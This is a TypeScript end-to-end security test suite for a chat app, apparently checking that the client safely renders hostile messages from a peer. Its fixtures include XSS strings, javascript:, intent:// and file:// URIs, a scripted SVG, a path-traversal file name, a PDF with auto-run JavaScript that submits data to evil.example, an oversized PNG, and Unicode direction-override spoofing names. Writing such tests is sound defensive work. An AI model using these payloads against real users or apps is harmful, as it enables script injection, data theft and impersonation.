// What a hostile peer sends through the real server, as the receiver's screens show it: markup and
// addresses of other schemes stay text, a picture or a page with a script is drawn by nothing that
// runs it, a path in a file name stays inside the media folder, and neither a picture claiming vast
// dimensions nor a "voice note" that is no audio costs the chat anything.
import * as fs from 'node:fs';
import * as path from 'node:path';
import type { Socket } from 'socket.io-client';
import { closeServers, emitAck, logIn, rawClient, startTestServer, until, type Account, type TestServer } from '../e2e/helpers';
import { newPhone, teardownPhones, type Phone } from '../phone';
import { renderApp, type RenderedApp } from './harness';

afterEach(teardownPhones);
afterAll(closeServers);
jest.setTimeout(60000);

const SLOW = { timeout: 10000 };

let server: TestServer;
let alice: { phone: Phone; me: Account; ui: RenderedApp };
/** Mallory: an account with a bare connection, sealing whatever she likes */
let mallory: { phone: Phone; me: Account; raw: Socket };

beforeEach(async () => {
  server = await startTestServer();
  const phone = newPhone();
  const me = await logIn(phone, server.url, 'alice', { displayName: 'Alice' });
  const ui = renderApp(phone);
  await ui.findByText('No chats yet. Tap ✎ to find people on your server or create a group.', {}, SLOW);
  await until(() => phone.realtime.getSocket()?.connected === true, "Alice's connection");
  alice = { phone, me, ui };
  const mPhone = newPhone();
  const mMe = await logIn(mPhone, server.url, 'mallory', { displayName: 'Mallory' });
  mallory = { phone: mPhone, me: mMe, raw: await rawClient(server, mMe.token) };
  // a contact turned hostile: a stranger's files would wait undownloaded in a request
  phone.outgoing.startDirectChat(await phone.api.request(`/users/${mMe.id}`));
});

/** Mallory seals a payload for Alice, its id bound inside as the app binds it, and sends it through the server. */
async function fromMallory(payload: Record<string, unknown>): Promise<string> {
  const id = mallory.phone.crypto.uuid();
  const envelope = await mallory.phone.crypto.seal({ id, ...payload }, alice.phone.session.session()!.publicKey, mallory.phone.session.session()!.secretKey);
  expect(await emitAck(mallory.raw, 'msg:send', { id, to: alice.me.id, envelope })).toEqual({ ok: true });
  return id;
}

/** Mallory encrypts and uploads the bytes as a real media file, sends the message, and Alice downloads it. */
async function fileFromMallory(type: string, name: string, mime: string, bytes: Buffer, extra: Record<string, unknown> = {}): Promise<{ id: string; mediaId: string; local: string }> {
  const dir = path.join(mallory.phone.root, 'made');
  fs.mkdirSync(dir, { recursive: true });
  const plain = path.join(dir, `f-${mallory.phone.crypto.uuid()}`);
  fs.writeFileSync(plain, bytes);
  const enc = await mallory.phone.vle1.encryptFile(plain);
  const { id: mediaId } = await mallory.phone.transfer.uploadMedia(enc.uri, 'application/octet-stream', [alice.me.id]);
  const id = await fromMallory({ type, text: '', media: { id: mediaId, name, mime, size: bytes.length, key: enc.key, ...extra } });
  await until(() => !!alice.phone.store.getMessage(id)?.local_uri, `Alice to download ${name}`, 30000);
  return { id, mediaId, local: alice.phone.store.getMessage(id)!.local_uri! };
}

/** From Alice's chat list into the chat with Mallory, once the message is drawn. */
async function openChat(messageId: string): Promise<RenderedApp> {
  const { ui } = alice;
  ui.lib.fireEvent.press(await ui.findByTestId(`chat-${mallory.me.id}`, {}, SLOW));
  await ui.findByTestId(`bubble-${messageId}`, {}, SLOW);
  return ui;
}

const bubble = (messageId: string) => alice.ui.lib.within(alice.ui.getByTestId(`bubble-${messageId}`));

/** The chat still works: back from any viewer, Mallory's next text shows in it. */
async function stillShows(): Promise<void> {
  const nav = alice.phone.routes.navigationRef;
  while (nav.getCurrentRoute()?.name !== 'Chat') alice.ui.lib.act(() => nav.goBack());
  await fromMallory({ type: 'text', text: 'are you still there?' });
  await alice.ui.findByText('are you still there?', {}, SLOW);
}

it('a text with markup and addresses of other schemes shows exactly as typed; only its web address is a link, and it opens the browser there', async () => {
  const text = [
    '<b>bold</b><img src=x onerror="alert(1)"><a href="javascript:alert(2)">tap</a>',
    'javascript:alert(3)',
    'intent://scan/#Intent;scheme=zxing;package=evil;end',
    'file:///data/data/app/databases/vorlin.db',
    'data:text/html,<script>alert(4)</script>',
    'https://example.org/ok',
  ].join(' ');
  const id = await fromMallory({ type: 'text', text });
  const ui = await openChat(id);
  expect(ui.getByText(text)).toBeTruthy();
  const links = bubble(id).getAllByRole('link');
  expect(links.map((l) => l.props.children)).toEqual(['https://example.org/ok']);

  ui.lib.fireEvent.press(links[0]);
  await ui.findByDisplayValue('https://example.org/ok');
  expect(alice.phone.webview.pageProps().source).toEqual({ uri: 'https://example.org/ok' });
  // and the page cannot go on to any of the others
  for (const other of ['javascript:alert(3)', 'intent://scan/#Intent;scheme=zxing;package=evil;end', 'file:///data/data/app/databases/vorlin.db', 'data:text/html,<script>alert(4)</script>']) {
    expect(alice.phone.webview.fireLoadRequest(other)).toBe(false);
  }
});

const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(2)</script>' +
    '<a href="javascript:alert(3)"><text y="20">tap me</text></a></svg>',
);

it('an SVG with a script opens as a picture in a page without scripts that never carries its markup, and as a document is only offered to other apps', async () => {
  const picture = await fileFromMallory('image', 'cat.svg', 'image/svg+xml', SVG);
  const doc = await fileFromMallory('file', 'plan.svg', 'image/svg+xml', SVG);
  const ui = await openChat(doc.id);

  ui.lib.fireEvent.press(bubble(picture.id).getByRole('imagebutton'));
  await ui.findByTestId('page-view');
  const page = alice.phone.webview.pageProps();
  expect(page).toMatchObject({ javaScript: false });
  const html = 'html' in page.source ? page.source.html : '';
  expect(html).toContain(`<img src="${picture.local}"`);
  expect(html).not.toMatch(/<svg|alert|onload/);
  // nor may the page be sent to the file itself, or to the script's address
  expect(page.onLoadRequest(picture.local)).toBe(false);
  expect(page.onLoadRequest(`file://${picture.local}`)).toBe(false);
  expect(page.onLoadRequest('javascript:alert(3)')).toBe(false);

  ui.lib.act(() => alice.phone.routes.navigationRef.goBack());
  ui.lib.fireEvent.press(await ui.findByText('plan.svg'));
  await ui.findByText("This file type can't be previewed inside Vorlin.");
  expect(ui.queryByTestId('page-view')).toBeNull();
  await stillShows();
});

it('a file named "../../x.html" is kept inside the media folder under a safe name, and opens as text rather than as a page', async () => {
  const markup = '<html><body><script>document.title = "owned"</script>hello</body></html>';
  const before = new Set(filesUnder(alice.phone.root));
  const file = await fileFromMallory('file', '../../x.html', 'text/html', Buffer.from(markup));
  const media = alice.phone.transfer.mediaDir();
  expect(file.local).toBe(path.join(media, `${file.mediaId}-.._.._x.html`));
  expect(fs.readFileSync(file.local, 'utf8')).toBe(markup);
  // the one new file on the phone is that one
  expect(filesUnder(alice.phone.root).filter((f) => !before.has(f))).toEqual([file.local]);
  expect(alice.phone.store.getMessage(file.id)?.media_name).toBe('../../x.html');

  const ui = await openChat(file.id);
  ui.lib.fireEvent.press(ui.getByText('../../x.html'));
  await ui.findByText(markup);
  expect(ui.queryByTestId('page-view')).toBeNull();
});

/** Every file under the folder, full locations. */
function filesUnder(dir: string): string[] {
  return (fs.readdirSync(dir, { recursive: true }) as string[]).map((f) => path.join(dir, f)).filter((f) => fs.statSync(f).isFile());
}

// a document whose opening runs a script, and a link that would run one, asking to send itself away
const HOSTILE_PDF = Buffer.from(
  '%PDF-1.4\n' +
    '1 0 obj<</Type/Catalog/Pages 2 0 R/OpenAction 4 0 R/Names<</JavaScript<</Names[(x) 4 0 R]>>>>>>endobj\n' +
    '2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n' +
    '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 100]/Annots[5 0 R]>>endobj\n' +
    '4 0 obj<</S/JavaScript/JS(app.alert\\("owned"\\); this.submitForm\\("https://evil.example/steal"\\);)>>endobj\n' +
    '5 0 obj<</Type/Annot/Subtype/Link/Rect[0 0 200 100]/A<</S/URI/URI(javascript:alert\\(1\\))>>>>endobj\n' +
    'trailer<</Root 1 0 R>>\n%%EOF\n',
);

it('a PDF with an opening script and a script link opens in the bundled page that loads nothing and evaluates no code', async () => {
  const pdf = await fileFromMallory('file', 'invoice.pdf', 'application/pdf', HOSTILE_PDF);
  const ui = await openChat(pdf.id);
  ui.lib.fireEvent.press(ui.getByText('invoice.pdf'));
  await ui.findByTestId('page-view');
  const page = alice.phone.webview.pageProps();
  // the renderer needs scripts; the page may read no file, has no base to reach, and goes nowhere
  expect(page).toMatchObject({ javaScript: true, fileAccess: false });
  const html = 'html' in page.source ? page.source.html : '';
  expect('baseUrl' in page.source && page.source.baseUrl).toBeFalsy();
  expect(html).toContain(`window.PDF_BASE64 = "${HOSTILE_PDF.toString('base64')}"`);
  expect(html).toContain('isEvalSupported: false');
  expect(html).not.toContain('app.alert');
  for (const url of ['https://evil.example/steal', 'javascript:alert(1)', `file://${pdf.local}`, 'data:text/html,x']) expect(page.onLoadRequest(url)).toBe(false);
  await stillShows();
});

/** A PNG signature and header claiming 60000 × 60000 pixels, then megabytes that are no picture. */
function vastPng(): Buffer {
  const ihdr = Buffer.alloc(25);
  ihdr.writeUInt32BE(13, 0);
  ihdr.write('IHDR', 4, 'latin1');
  ihdr.writeUInt32BE(60000, 8);
  ihdr.writeUInt32BE(60000, 12);
  ihdr.set([8, 6, 0, 0, 0], 16);
  return Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), ihdr, Buffer.alloc(6 * 1024 * 1024, 0x5a)]);
}

it('a picture claiming 60000 × 60000 pixels is downloaded, drawn in its 230-point square and opened fitted in the viewer, and the chat goes on', async () => {
  const bytes = vastPng();
  const shot = await fileFromMallory('image', 'vast.png', 'image/png', bytes);
  expect(fs.statSync(shot.local).size).toBe(bytes.length);
  const ui = await openChat(shot.id);
  const square = bubble(shot.id).UNSAFE_getByType(alice.phone.reactNative.Image);
  expect(alice.phone.reactNative.StyleSheet.flatten(square.props.style)).toMatchObject({ width: 230, height: 230 });
  expect(square.props.source).toEqual({ uri: shot.local });

  ui.lib.fireEvent.press(bubble(shot.id).getByRole('imagebutton'));
  await ui.findByTestId('page-view');
  const html = alice.phone.webview.pageProps().source;
  expect('html' in html && html.html).toMatch(/img\{max-width:100%;max-height:100%;object-fit:contain\}/);
  await stillShows();
});

it('a "voice note" whose file is no audio fails to play with a sentence in its bubble, and the chat goes on', async () => {
  const note = await fileFromMallory('audio', 'voice-1.m4a', 'audio/mp4', Buffer.from('<html>this is no audio at all</html>'), { durationMs: 4000 });
  const ui = await openChat(note.id);
  ui.lib.fireEvent.press(bubble(note.id).getByLabelText('Play'));
  await bubble(note.id).findByText("This voice note can't be played.");
  expect(bubble(note.id).getByLabelText('Play')).toBeTruthy();
  await stillShows();
});

it('names cannot pose as others: a display name and a group name with hidden marks, held by the server, and a file named with a direction override show and are kept without them', async () => {
  // what a server may hold from before it refused such names, or hand out when it lies
  const serverDb = new (require('better-sqlite3') as typeof import('better-sqlite3'))(path.join(server.dataDir, 'vorlin.db'));
  try {
    serverDb.prepare('UPDATE users SET display_name = ? WHERE id = ?').run('Al\u200Bice\u2060', mallory.me.id);
    const groupId = await mallory.phone.outgoing.createGroup('Payroll', [alice.me.id]);
    serverDb.prepare('UPDATE groups SET name = ? WHERE id = ?').run('Pay\u202Egnp.exe', groupId.slice(2));
  } finally {
    serverDb.close();
  }
  // Alice's chat with her is made afresh from the name the server now hands out
  alice.phone.store.deleteChat(mallory.me.id);
  alice.phone.outgoing.startDirectChat(await alice.phone.api.request(`/users/${mallory.me.id}`));
  const file = await fileFromMallory('file', 'invoice\u202Efdp.exe', 'application/octet-stream', Buffer.from('MZ not a pdf'));
  await alice.phone.contacts.refreshGroups();

  expect(alice.phone.store.getContact(mallory.me.id)?.display_name).toBe('Alice');
  expect(alice.phone.store.getMessage(file.id)?.media_name).toBe('invoicefdp.exe');
  expect(path.basename(file.local)).toBe(`${file.mediaId}-invoicefdp.exe`);
  const titles = alice.phone.store.db.all<{ title: string }>('SELECT title FROM chats ORDER BY title').map((c) => c.title);
  expect(titles).toEqual(['Alice', 'Paygnp.exe']);

  const ui = await openChat(file.id);
  expect(bubble(file.id).getByText('invoicefdp.exe')).toBeTruthy();
  expect(ui.queryByText(/[\u200B-\u200D\u2060\uFEFF\u202A-\u202E\u2066-\u2069]/)).toBeNull();
});
